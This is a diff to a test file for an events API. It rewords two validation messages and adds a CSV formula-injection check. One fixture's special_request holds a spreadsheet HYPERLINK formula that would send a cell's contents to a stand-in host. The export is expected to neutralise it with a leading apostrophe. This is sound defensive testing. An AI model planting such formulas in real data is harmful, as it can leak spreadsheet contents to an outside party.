@@ -54,9 +54,9 @@ describe('events', () => {
     [{ event_title: 'No date' }, 'event: start_time is required'],
     [
       { event_title: 'Bad date', start_time: 'next Friday' },
-      'start_time: "next Friday" is not a valid dateText',
+      'start_time: "next Friday" is not a date (yyyy-MM-dd, a time optional)',
     ],
-    [{ ...gala, event_status: 'maybe' }, 'event_status: "maybe" is not a valid flag'],
+    [{ ...gala, event_status: 'maybe' }, 'event_status: "maybe" is not true or false'],
   ])('refuses %j with the rule that failed', async (event, error) => {
     const res = await office.post('events', { event });
     expect([res.statusCode, res.json()]).toEqual([400, { error }]);
@@ -78,6 +78,8 @@ describe('events', () => {
       event_id: id,
       member_id: await member('bob'),
       no_of_guests_attending: 1,
+      // A spreadsheet must show it, not run it.
+      special_request: '=HYPERLINK("http://x.example/?"&A1)',
     });
     await registerForEvent(server.db, {
       event_id: id,
@@ -108,7 +110,7 @@ describe('events', () => {
     expect(csv.body.replace(/^\uFEFF/, '').split('\r\n')).toEqual([
       'member_id,first_name,last_name,email,member,spouse,children,guests,special_request',
       `1,ada,,ada@example.org,1,1,2,0,"Vegetarian, ""no nuts"""`,
-      '2,bob,,bob@example.org,1,0,0,1,',
+      `2,bob,,bob@example.org,1,0,0,1,"'=HYPERLINK(""http://x.example/?""&A1)"`,
       ',Total,2 registrations,,2,1,2,1,',
       '',
     ]);
